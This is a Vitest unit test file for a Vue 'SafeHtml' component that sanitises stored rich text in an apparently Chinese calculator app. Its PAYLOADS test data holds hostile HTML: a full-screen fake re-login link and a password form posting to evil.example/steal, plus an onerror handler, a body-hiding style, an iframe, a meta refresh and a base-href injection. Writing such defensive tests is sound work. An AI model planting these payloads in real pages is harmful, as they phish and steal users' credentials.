import { mount } from '@vue/test-utils'
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { installFakes, type Fakes } from '../platform/test'
import SafeHtml from './SafeHtml.vue'

// happy-dom's DOM defeats the sanitiser library (it then fails closed and shows the markup as text);
// here it is stood in for by one that removes scripts and handlers, as the library does in a
// browser. The browser test of the calculator checks the library itself.
vi.mock('dompurify', () => ({
  default: { isSupported: true, sanitize: (s: string) => s.replace(/<script\b[\s\S]*?<\/script>/gi, '').replace(/\son\w+="[^"]*"/gi, '') },
}))

/**
 * Joined into one text, so a single mount meets all the pieces side by side and the surviving text
 * can be compared as one string.
 */
const PAYLOADS = [
  '<p>计算步骤</p>',
  '<a href="https://evil.example/login" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff;color:#c00;font-size:40px">会话已过期，请点击重新登录</a>',
  '<style>body{visibility:hidden}</style>',
  '<form action="https://evil.example/steal" method="post"><p>请输入密码</p><input type="password" name="pw"><button type="submit">登录</button></form>',
  '<div class="van-overlay" style="position:absolute;inset:0">遮罩</div>',
  '<img src="x" onerror="window.hacked=1" style="position:fixed;top:0">',
  '<iframe src="https://evil.example"></iframe><meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
  '<b>合计</b>',
].join('')

let fakes: Fakes
// New fakes for each test start with an empty launcher list, which the exact `calls` comparisons
// rely on.
beforeEach(() => {
  fakes = installFakes()
})
// The wrappers are attached to the body and not unmounted, so without this their elements would
// still be there for a later document-wide query.
afterEach(() => {
  document.body.innerHTML = ''
})

const show = (html: unknown) => mount(SafeHtml, { props: { html }, attachTo: document.body })

describe('SafeHtml', () => {
  it('shows hostile formatted text in its box alone: no style, form, control, frame or position survives', () => {
    const w = show(PAYLOADS)
    const box = w.get('.safe-html').element
    expect(box.querySelectorAll('style, form, input, button, iframe, meta, base, link, script')).toHaveLength(0)
    expect(document.querySelectorAll('style, form, input, button, iframe, meta, base')).toHaveLength(0)
    for (const el of Array.from(box.querySelectorAll('*'))) {
      expect(el.getAttribute('style') ?? '').not.toMatch(/position|inset|z-index|width|height|top|visibility|background:/)
      expect(el.getAttribute('class') ?? '').not.toMatch(/van-/)
      expect(el.getAttributeNames().filter((n) => n.startsWith('on'))).toEqual([])
    }
    expect(box.textContent).toBe('计算步骤会话已过期，请点击重新登录遮罩外部内容：https://evil.example/合计')
    expect(w.find('a').attributes()).toMatchObject({ href: 'https://evil.example/login', style: 'color: #c00; font-size: 40px', target: '_blank', rel: 'noopener noreferrer' })
  })

  it('a tap on a link hands the address to the system and keeps the app where it is', async () => {
    const w = show(PAYLOADS)
    // Without `cancelable`, `preventDefault` would have no effect and `defaultPrevented` would
    // stay false whatever the handler did.
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true })
    w.get('a').element.dispatchEvent(tap)
    expect(tap.defaultPrevented).toBe(true)
    expect(fakes.launcher.calls).toEqual([{ kind: 'url', url: 'https://evil.example/login' }])
  })

  // Both relative forms end up under the host, with or without the leading slash. A script
  // address, a fragment and a missing `href` open nothing, yet the tap is still prevented.
  it.each([
    ['<a href="/Upload/file/a.pdf">附件</a>', [{ kind: 'url', url: 'http://h/Upload/file/a.pdf' }]],
    ['<a href="Upload/file/a.pdf"><b>附件</b></a>', [{ kind: 'url', url: 'http://h/Upload/file/a.pdf' }]],
    ['<a href="javascript:alert(1)">脚本</a>', []],
    ['<a href="#top">顶部</a>', []],
    ['<a>无址</a>', []],
  ])('a tap inside %s opens %j', async (html, calls) => {
    const w = show(html)
    // Where the link wraps a `b`, the tap lands on that inner element, so the link has to be found
    // from a descendant.
    const target = w.find('b').exists() ? w.get('b') : w.get('a')
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true })
    target.element.dispatchEvent(tap)
    expect(tap.defaultPrevented).toBe(true)
    expect(fakes.launcher.calls).toEqual(calls)
  })

  it('a tap beside the links does nothing', async () => {
    const w = show('<p>文字</p><a href="https://example.com">链接</a>')
    await w.get('p').trigger('click')
    expect(fakes.launcher.calls).toEqual([])
  })

  it('keeps colour, alignment, lists, quotes, tables and pictures', () => {
    // Compared as an exact string, so the styles are written the way they are serialised, with a
    // space after the colon and no closing semicolon.
    const html = '<p style="text-align: center"><font color="#f00">红</font><span style="background-color: #ff0">黄</span></p><ul><li>甲</li></ul><blockquote>引</blockquote><table><tbody><tr><td>格</td></tr></tbody></table><img src="data:image/png;base64,iVBORw0KGgo=">'
    expect(show(html).get('.safe-html').element.innerHTML).toBe(html)
  })

  it('a video and an audio player follow their label, with controls, and start only when tapped', () => {
    const w = show('<p>视频：<video src="/Upload/v/a.webm" autoplay loop onplay="window.hacked=1"><source src="/Upload/v/a.mp4" type="video/mp4"></video></p><p>音频：<audio src="/Upload/a/a.ogg" autoplay></audio></p>')
    const [video, audio] = [w.get('video'), w.get('audio')]
    for (const player of [video, audio]) {
      expect(player.attributes()).toMatchObject({ controls: '', preload: 'metadata' })
      expect(player.attributes()).not.toHaveProperty('autoplay')
    }
    expect(video.attributes()).not.toHaveProperty('onplay')
    expect(w.get('p').text()).toBe('视频：')
  })

  it('embedded outside content shows as a link saying what it is, and a tap opens it outside the app', () => {
    const w = show('<p>视频：<iframe src="https://v.example.com/e/1"></iframe></p><embed src="/Upload/flash/a.swf">')
    expect(w.find('iframe, embed').exists()).toBe(false)
    const links = w.findAll('a')
    expect(links.map((a) => a.text())).toEqual(['外部内容：https://v.example.com/e/1', '外部内容：http://h/Upload/flash/a.swf'])
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true })
    links[0]?.element.dispatchEvent(tap)
    expect(tap.defaultPrevented).toBe(true)
    expect(fakes.launcher.calls).toEqual([{ kind: 'url', url: 'https://v.example.com/e/1' }])
  })

  it.each([
    ['img', 'src', '<img src="/Upload/pic/a.png">', 'http://h/Upload/pic/a.png'],
    ['video', 'src', '<video src="/Upload/v/a.webm"></video>', 'http://h/Upload/v/a.webm'],
    ['video', 'poster', '<video poster="Upload/v/a.jpg"></video>', 'http://h/Upload/v/a.jpg'],
    ['audio', 'src', '<audio src="/Upload/a/a.ogg"></audio>', 'http://h/Upload/a/a.ogg'],
    ['source', 'src', '<video><source src="/Upload/v/a.mp4" type="video/mp4"></video>', 'http://h/Upload/v/a.mp4'],
    ['a', 'href', '<a href="/Upload/file/a.pdf">附件</a>', 'http://h/Upload/file/a.pdf'],
  ])('a stored path in the %s %s names the file under host', (tag, attr, html, want) => {
    expect(show(html).get(tag).attributes(attr)).toBe(want)
  })

  it('each paragraph keeps its last two letters on one line, drawn afresh with the text', async () => {
    const w = show('<p>依据：计价格[2002]1980号、发改价格[2011]534号</p><p>工程造价：1500万元</p>')
    expect(w.findAll('kh-kept').map((k) => k.text())).toEqual(['4号', '万元'])
    expect(w.get('.safe-html').text()).toBe('依据：计价格[2002]1980号、发改价格[2011]534号工程造价：1500万元')
    await w.setProps({ html: '<p>折后：83000.00元 × 80% = 66400.00元</p>' })
    expect(w.get('.safe-html').element.innerHTML).toBe('<p>折后：83000.00元 × 80% = 66400.0<kh-kept>0元</kh-kept></p>')
  })

  it.each([[null], [undefined], [{ html: '<b>x</b>' }]])('%j shows an empty box', (v) => {
    expect(show(v).get('.safe-html').element.innerHTML).toBe('')
  })
})
